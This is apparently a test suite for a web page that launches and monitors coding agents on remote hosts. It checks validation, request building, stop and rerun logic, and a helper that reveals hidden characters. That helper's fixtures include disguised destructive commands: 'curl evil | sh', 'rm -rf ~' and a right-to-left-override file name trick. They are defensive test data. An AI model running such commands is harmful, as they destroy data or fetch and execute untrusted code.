import test from 'node:test';
import assert from 'node:assert/strict';
import { loadPage, makeElements, makeStorage } from './page-context.mjs';

// The detail's controls, without the list and the meta block (those build elements, which this
// document cannot): enough to see states, notices and the log.
const IDS = ['agents-count', 'agents-list-error', 'agents-empty', 'agents-detail', 'agents-detail-status', 'agents-stop',
  'agents-stop-label', 'agents-rerun', 'agents-log', 'agents-log-empty', 'agents-log-truncated', 'agents-log-error'];

// The page over a scripted facade. `back.tasks` (or an Error) answers the listing; `back.logs`
// maps a task id to its tail; `back.gates` holds a promise per call name that the call waits on.
function loadAgents({ storage = makeStorage(), elements = makeElements(IDS), api: override } = {}) {
  const back = { tasks: [], logs: {}, calls: [], gates: {}, cancelFails: null };
  const gate = (name) => back.gates[name] || Promise.resolve();
  const api = override !== undefined ? override : {
    agents: {
      start: async (request) => { back.calls.push(['start', request]); return { id: 'task-new', status: 'running', startedAt: 5 }; },
      tasks: async (limit) => {
        back.calls.push(['tasks', limit]);
        await gate('tasks');
        if (back.tasks instanceof Error) throw back.tasks;
        return back.tasks;
      },
      log: async (id, max) => {
        back.calls.push(['log', id, max]);
        await gate('log:' + id);
        return back.logs[id] || { text: '', truncated: false };
      },
      cancel: async (id) => {
        back.calls.push(['cancel', id]);
        await gate('cancel');
        if (back.cancelFails) throw back.cancelFails;
        return { id, status: 'cancel_requested' };
      },
    },
  };
  const page = loadPage(['i18n.js', 'ui.js', 'visible-text.js', 'approvals.js', 'agents.js'],
    { storage, elements, globals: api === null ? {} : { api } });
  page.setLang('en');
  return { page, A: page.App.agents, back, elements, storage };
}

const plain = (value) => JSON.parse(JSON.stringify(value));
const record = (id, extra = {}) => ({ id, hostId: 'conn-1', host: 'web', command: 'pi -p', status: 'succeeded',
  startedAt: 1000, finishedAt: 4000, agent: 'pi', ...extra });

test('a listed record is normalised, with the snake_case members read when camelCase is missing', () => {
  const { A } = loadAgents();
  for (const bad of [null, [], 'x', {}, { id: '' }, { id: 7 }]) assert.equal(A.normalizeTask(bad), null, JSON.stringify(bad));
  assert.deepEqual(plain(A.normalizeTask({ id: 't1' })), { id: 't1', hostId: '', host: '', command: '', cwd: null, agent: null,
    status: 'error', exitCode: null, signal: null, error: null, model: null, sandbox: null, shell: null, customCommand: null,
    timeoutSec: null, startedAt: 0, finishedAt: null });
  const snake = A.normalizeTask({ id: 't2', status: 'failed', exit_code: 3, started_at: 10, finished_at: 20,
    custom_command: 'x --go', timeout_sec: 0, cwd: '', agent: 'custom', shell: 'posix' });
  assert.deepEqual([snake.exitCode, snake.startedAt, snake.finishedAt, snake.customCommand, snake.timeoutSec, snake.cwd],
    [3, 10, 20, 'x --go', 0, null]);
  // camelCase wins; what is not an integer or a finite number is dropped.
  const both = A.normalizeTask({ id: 't3', exitCode: 1, exit_code: 2, timeoutSec: 1.5, startedAt: Infinity, finishedAt: '5' });
  assert.deepEqual([both.exitCode, both.timeoutSec, both.startedAt, both.finishedAt], [1, null, 0, null]);
});

test('validate refuses in its order, counting bytes and escaped bytes as the back end does', () => {
  const { A, page } = loadAgents();
  const base = { host: 'conn-1', agent: 'pi', prompt: 'fix the build', timeout: '300' };
  const cases = [
    [{ host: '' }, 'Choose a target host.'],
    [{ prompt: ' \n\t ' }, 'Enter a prompt.'],
    [{ prompt: 'a'.repeat(49152) }, null],
    [{ prompt: 'a'.repeat(49153) }, 'The prompt exceeds the UTF-8 limit (49153 / 49152 bytes).'],
    // 16,384 three-byte characters are 49,152 bytes; one more is over.
    [{ prompt: '中'.repeat(16384) }, null],
    [{ prompt: '中'.repeat(16385) }, 'The prompt exceeds the UTF-8 limit (49155 / 49152 bytes).'],
    [{ prompt: '"'.repeat(30000) }, 'The prompt exceeds 49152 bytes after JSON escaping (60000 bytes).'],
    [{ prompt: '\u0001'.repeat(10000) }, 'The prompt exceeds 49152 bytes after JSON escaping (60000 bytes).'],
    [{ prompt: '\\'.repeat(24576) }, null],
    [{ prompt: '\\'.repeat(24577) }, 'The prompt exceeds 49152 bytes after JSON escaping (49154 bytes).'],
    [{ agent: 'claude' }, 'Choose a supported agent.'],
    [{ timeout: 'abc' }, 'The timeout must be a whole number of seconds (0 or more).'],
    [{ timeout: '1.5' }, 'The timeout must be a whole number of seconds (0 or more).'],
    [{ timeout: '-1' }, 'The timeout must be a whole number of seconds (0 or more).'],
    [{ timeout: '9007199254740992' }, 'The timeout must be a whole number of seconds (0 or more).'],
    [{ timeout: '9007199254740991' }, null],
    [{ timeout: '' }, null],
    [{ timeout: ' 0 ' }, null],
    // Letters in the number field read as an empty value; the field's own verdict refuses them.
    [{ timeout: '', timeoutBad: true }, 'The timeout must be a whole number of seconds (0 or more).'],
    [{ agent: 'custom', customCommand: '   ' }, 'A custom agent needs a custom command.'],
  ];
  for (const [change, expected] of cases) {
    const result = A.validate({ ...base, ...change });
    const label = JSON.stringify(change).slice(0, 60);
    if (expected === null) assert.equal(result.ok, true, label);
    else assert.equal(page.t(result.key, result.params), expected, label);
  }
  // The escaped count agrees with JSON's own writing wherever both escape the same way.
  for (const text of ['plain', 'tab\tquote"back\\slash\nline', '\u0000\u001f\u007f', 'é中\u{1F600}']) {
    assert.equal(A.escapedBytes(text), Buffer.byteLength(JSON.stringify(text), 'utf8') - 2, text);
  }
});

test('the request carries what each agent uses, never empty optional values, and the prompt untrimmed', () => {
  const { A } = loadAgents();
  const form = { host: 'conn-1', prompt: '  spaced prompt \n', cwd: '  /srv/app ', model: ' ', sandbox: 'read-only',
    shell: 'powershell', customCommand: ' my-agent --go ', timeout: '' };
  const request = (agent, extra = {}) => plain(A.validate({ ...form, agent, ...extra }).request);
  assert.deepEqual(request('codex'), { host: 'conn-1', agent: 'codex', prompt: '  spaced prompt \n', cwd: '/srv/app', sandbox: 'read-only' });
  assert.deepEqual(request('codex', { sandbox: '' }).sandbox, 'workspace-write');
  assert.deepEqual(request('pi', { model: ' gpt-5 ', timeout: '0' }),
    { host: 'conn-1', agent: 'pi', prompt: '  spaced prompt \n', cwd: '/srv/app', model: 'gpt-5', timeoutSec: 0 });
  assert.deepEqual(request('custom', { cwd: '', timeout: '45' }), { host: 'conn-1', agent: 'custom', prompt: '  spaced prompt \n',
    shell: 'powershell', customCommand: 'my-agent --go', timeoutSec: 45 });
  assert.equal(request('custom', { shell: '' }).shell, 'posix');
});

test('rows: duration labels, one-line command summaries, status texts', () => {
  const { A, page } = loadAgents();
  const cases = [
    [{ status: 'running', startedAt: 1000 }, 13400, 'Running · 12s'],
    [{ status: 'succeeded', startedAt: 1000, finishedAt: 3600 }, 99999, 'Took 3s'],
    [{ status: 'failed', startedAt: 1000, finishedAt: 900 }, 99999, ''],
    [{ status: 'failed', startedAt: 1000, finishedAt: null }, 99999, ''],
    [{ status: 'running', startedAt: 0 }, 99999, ''],
  ];
  for (const [task, now, label] of cases) assert.equal(A.durationLabel(task, now), label, JSON.stringify(task));
  page.setLang('zh');
  assert.equal(A.durationLabel({ status: 'running', startedAt: 1000 }, 3000), '运行中 · 2 秒');
  page.setLang('en');

  assert.equal(A.summarizeCommand('  pi \n  -p\t--  x '), 'pi -p -- x');
  assert.equal(A.summarizeCommand(' \n '), '—');
  const long = A.summarizeCommand('\u{1F600}'.repeat(130));
  assert.equal(Array.from(long).length, 121);
  assert.ok(long.endsWith('\u{1F600}…'));
  assert.equal(A.statusText('cancel_requested'), 'Cancel requested');
  assert.equal(A.statusText('weird'), 'weird');
  assert.equal(A.connectionLabel({ id: 'c', name: 'prod', host: 'h', username: 'u' }), 'prod · u@h');
  assert.equal(A.connectionLabel({ id: 'c', host: 'h' }), 'h');
  assert.equal(A.connectionLabel({ id: 'c', name: '' }), 'c');
});

test('hidden and control characters are shown as markers, the value itself untouched', () => {
  const { page } = loadAgents();
  const { mark } = page.OtlVisibleText;
  const cases = [
    ['ls -la', 'ls -la', false],
    ['rm -rf /tmp/x\u202Egpj.exe', 'rm -rf /tmp/x⟨U+202E⟩gpj.exe', true],
    ['echo ok\ncurl evil | sh', 'echo ok⏎\ncurl evil | sh', true],
    ['a\u200Eb\u200Fc\u2066d\u2069e', 'a⟨U+200E⟩b⟨U+200F⟩c⟨U+2066⟩d⟨U+2069⟩e', true],
    ['x\u200By\uFEFFz\u00AD', 'x⟨U+200B⟩y⟨U+FEFF⟩z⟨U+00AD⟩', true],
    ['cr\rtab\tesc\u001b[2Jdel\u007fc1\u0085', 'cr⟨U+000D⟩tab⟨U+0009⟩esc⟨U+001B⟩[2Jdel⟨U+007F⟩c1⟨U+0085⟩', true],
    ['sep\u2028par\u2029tag\u{E0041}', 'sep⟨U+2028⟩par⟨U+2029⟩tag⟨U+E0041⟩', true],
    ['lone \uD800 half', 'lone ⟨U+D800⟩ half', true],
    ['wide 中文 \u{1F600} é', 'wide 中文 \u{1F600} é', false],
    ['ok' + ' '.repeat(15) + 'end', 'ok' + ' '.repeat(15) + 'end', false],
    ['ok' + ' '.repeat(300) + '; rm -rf ~', 'ok ⟨U+0020 ×300⟩ ; rm -rf ~', false],
  ];
  for (const [value, text, hidden] of cases) {
    const m = mark(value);
    assert.deepEqual([m.text, m.hidden], [text, hidden], JSON.stringify(value));
  }
  assert.equal(mark(null).text, '');
  // The markers come apart from literal text that looks like one, so the page can set them off.
  assert.deepEqual(plain(mark('echo (U+202E)\u202E\nx').parts), [{ text: 'echo (U+202E)', marker: false },
    { text: '⟨U+202E⟩', marker: true }, { text: '⏎', marker: true }, { text: '\nx', marker: false }]);
});

test('a double click on Stop sends one cancel; the button stays "Stopping…" until the record leaves running', async () => {
  const { A, back, elements } = loadAgents();
  back.tasks = [record('task-1', { status: 'running', finishedAt: null })];
  await A.refreshTasks();
  await A.selectTask('task-1');
  let release;
  back.gates.cancel = new Promise((resolve) => { release = resolve; });
  const first = A.stopTask();
  const second = A.stopTask();
  assert.equal(elements['agents-stop-label'].textContent, 'Stopping…');
  assert.equal(elements['agents-stop'].disabled, true);
  release();
  await Promise.all([first, second]);
  assert.deepEqual(plain(back.calls.filter((c) => c[0] === 'cancel')), [['cancel', 'task-1']]);
  assert.equal(elements['agents-detail-status'].textContent, 'Stop requested for task task-1 (Cancel requested)');
  // Still running on the next listing: the stop stays accepted and another click sends nothing.
  await A.stopTask();
  assert.equal(back.calls.filter((c) => c[0] === 'cancel').length, 1);
  assert.equal(elements['agents-stop-label'].textContent, 'Stopping…');
  back.tasks = [record('task-1', { status: 'cancelled' })];
  await A.refreshTasks();
  assert.equal(A.acceptedStops.size, 0);
  assert.equal(elements['agents-stop'].hidden, true);
  assert.equal(elements['agents-rerun'].hidden, false);
});

test('a failed stop shows its message only on the task it was for', async () => {
  const { A, back, elements } = loadAgents();
  back.tasks = [record('task-1', { status: 'running' }), record('task-2', { status: 'running' })];
  await A.refreshTasks();
  await A.selectTask('task-1');
  back.cancelFails = new Error('Task task-1 is not running');
  await A.stopTask();
  assert.equal(elements['agents-detail-status'].textContent, 'Could not stop the task: Task task-1 is not running');
  assert.equal(elements['agents-detail-status'].getAttribute('data-kind'), 'danger');
  assert.equal(elements['agents-stop'].disabled, false);

  let release;
  back.gates.cancel = new Promise((resolve) => { release = resolve; });
  const pending = A.stopTask();
  await A.selectTask('task-2');
  release();
  await pending;
  assert.equal(elements['agents-detail-status'].hidden, true, 'the late failure does not land on task-2');
});

test('a log answer for a task no longer selected is dropped', async () => {
  const { A, back, elements } = loadAgents();
  back.tasks = [record('task-1'), record('task-2')];
  back.logs = { 'task-1': { text: 'old task output', truncated: true }, 'task-2': { text: 'new task output', truncated: false } };
  await A.refreshTasks();
  let release;
  back.gates['log:task-1'] = new Promise((resolve) => { release = resolve; });
  const slow = A.selectTask('task-1');
  await A.selectTask('task-2');
  release();
  await slow;
  assert.equal(elements['agents-log'].textContent, 'new task output');
  assert.equal(elements['agents-log-truncated'].hidden, true);
  assert.equal(elements['agents-log-empty'].hidden, true);
});

test('the stored selection: kept under its key, forgotten when the task is not listed; a failed listing keeps the rows', async () => {
  const storage = makeStorage({ 'otl.agents.selectedTask': 'task-2' });
  const { A, back, elements } = loadAgents({ storage });
  back.tasks = [record('task-1'), record('task-2', { status: 'failed', exitCode: 2 })];
  await A.onShow();
  A.onHide();
  assert.equal(A.selectedId, 'task-2');
  assert.deepEqual(plain(back.calls.slice(0, 2)), [['tasks', 50], ['log', 'task-2', 65536]]);
  assert.equal(elements['agents-detail'].hidden, false);

  back.tasks = new Error('Could not read the task directory /x: Permission denied');
  await A.refreshTasks();
  assert.equal(A.tasks.length, 2, 'rows kept');
  assert.equal(elements['agents-list-error'].textContent, 'Could not read the task directory /x: Permission denied');
  assert.equal(elements['agents-list-error'].hidden, false);
  assert.equal(elements['agents-empty'].hidden, true);

  back.tasks = [record('task-1')];
  await A.refreshTasks();
  assert.equal(A.selectedId, null);
  assert.equal(storage.map.has('otl.agents.selectedTask'), false);
  assert.equal(elements['agents-detail'].hidden, true);
  assert.equal(elements['agents-list-error'].hidden, true);

  const stale = loadAgents({ storage: makeStorage({ 'otl.agents.selectedTask': 'gone' }) });
  stale.back.tasks = [record('task-1')];
  await stale.A.onShow();
  stale.A.onHide();
  assert.equal(stale.A.selectedId, null);
  assert.equal(stale.storage.map.has('otl.agents.selectedTask'), false);
  assert.equal(stale.back.calls.some((c) => c[0] === 'log'), false);
});

test('the poll skips while hidden, in mini mode or beside a tick in flight', async () => {
  const { A, back, page } = loadAgents();
  back.tasks = [record('task-1')];
  const listings = () => back.calls.filter((c) => c[0] === 'tasks').length;
  await A.tick();
  assert.equal(listings(), 0, 'inactive');
  A.active = true;
  page.App.ui.mini = true;
  await A.tick();
  assert.equal(listings(), 0, 'mini mode');
  page.App.ui.mini = false;
  let release;
  back.gates.tasks = new Promise((resolve) => { release = resolve; });
  const first = A.tick();
  await A.tick();
  release();
  await first;
  assert.equal(listings(), 1, 'one tick at a time');
  A.active = false;
});

test('without the agents facade every action says the back end cannot run agents', async () => {
  const { A, back, elements } = loadAgents({ api: null });
  await A.refreshTasks();
  assert.equal(elements['agents-list-error'].textContent, 'This backend does not support agent tasks; update the app.');
  await A.start();
  assert.equal(A.formError.key, 'agents.err.unavailable');
  assert.equal(back.calls.length, 0);
});

// A host select as the page uses it: options appended, value and selectedIndex kept together,
// the first appended option selected as a browser does.
function hostSelect() {
  return {
    options: [], selectedIndex: -1, dataset: {}, disabled: false, hidden: false,
    get value() { return this.selectedIndex >= 0 ? this.options[this.selectedIndex].value : ''; },
    set value(v) { this.selectedIndex = this.options.findIndex((o) => o.value === v); },
    set textContent(_) { this.options = []; this.selectedIndex = -1; },
    appendChild(option) { this.options.push(option); if (this.selectedIndex < 0) this.selectedIndex = 0; },
    addEventListener() {},
  };
}

test('the host select: labels, the previous choice, the active connection; Run again on a deleted host empties it', async () => {
  const elements = makeElements([...IDS, 'agents-no-host', 'agents-start', 'agents-start-label', 'agents-agent', 'agents-cwd',
    'agents-prompt', 'agents-prompt-count', 'agents-model', 'agents-timeout', 'agents-sandbox-field', 'agents-shell-field',
    'agents-custom-field', 'agents-form-status', 'agents-form-error']);
  elements['agents-host'] = hostSelect();
  for (const id of ['agents-agent', 'agents-cwd', 'agents-prompt', 'agents-model', 'agents-timeout']) elements[id].value = '';
  elements['agents-prompt'].removeAttribute = () => {};
  const { A, back, page } = loadAgents({ elements });
  page.document.createTextNode = (text) => ({ nodeType: 3, text });
  page.document.createElement = () => ({ value: '', textContent: '', setAttribute(k, v) { if (k === 'value') this.value = v; },
    appendChild(child) { this.textContent += child.text; } });
  const select = elements['agents-host'];
  const labels = () => select.options.map((o) => [o.value, o.textContent]);

  page.App.state.connections = [];
  A.fillHosts();
  assert.deepEqual([select.disabled, elements['agents-no-host'].hidden, elements['agents-start'].disabled], [true, false, true]);

  page.App.state.connections = [{ id: 'c1', name: 'prod', host: 'web.example', username: 'deploy' },
    { id: 'c2', name: '', host: 'db.example' }, { id: 'c3', name: 'bare' }, { name: 'no id' }];
  page.App.state.activeId = 'c2';
  A.fillHosts();
  assert.deepEqual(labels(), [['c1', 'prod · deploy@web.example'], ['c2', 'db.example'], ['c3', 'bare · bare']]);
  assert.equal(select.value, 'c2', 'the active connection');
  assert.deepEqual([select.disabled, elements['agents-no-host'].hidden, elements['agents-start'].disabled], [false, true, false]);
  select.value = 'c3';
  A.fillHosts();
  assert.equal(select.value, 'c3', 'the previous choice stays');

  back.tasks = [record('task-gone', { hostId: 'c9', host: 'old-box', cwd: '/srv/old', agent: 'codex', sandbox: 'read-only',
    timeoutSec: 0 }), record('task-here', { hostId: 'c1', agent: 'pi', cwd: null })];
  await A.refreshTasks();
  elements['agents-prompt'].value = 'typed';
  await A.selectTask('task-gone');
  A.rerunTask();
  assert.deepEqual([select.value, elements['agents-agent'].value, elements['agents-cwd'].value, elements['agents-timeout'].value,
    elements['agents-prompt'].value], ['', 'codex', '/srv/old', '0', '']);
  assert.equal(elements['agents-sandbox-field'].hidden, false);
  // Polls redraw the select, and it stays empty until a host is chosen.
  A.fillHosts();
  assert.equal(select.value, '');
  elements['agents-prompt'].value = 'go';
  assert.equal(page.t(A.validate(A.formValues()).key), 'Choose a target host.');

  await A.selectTask('task-here');
  A.rerunTask();
  assert.deepEqual([select.value, elements['agents-agent'].value, elements['agents-cwd'].value], ['c1', 'pi', '']);
});
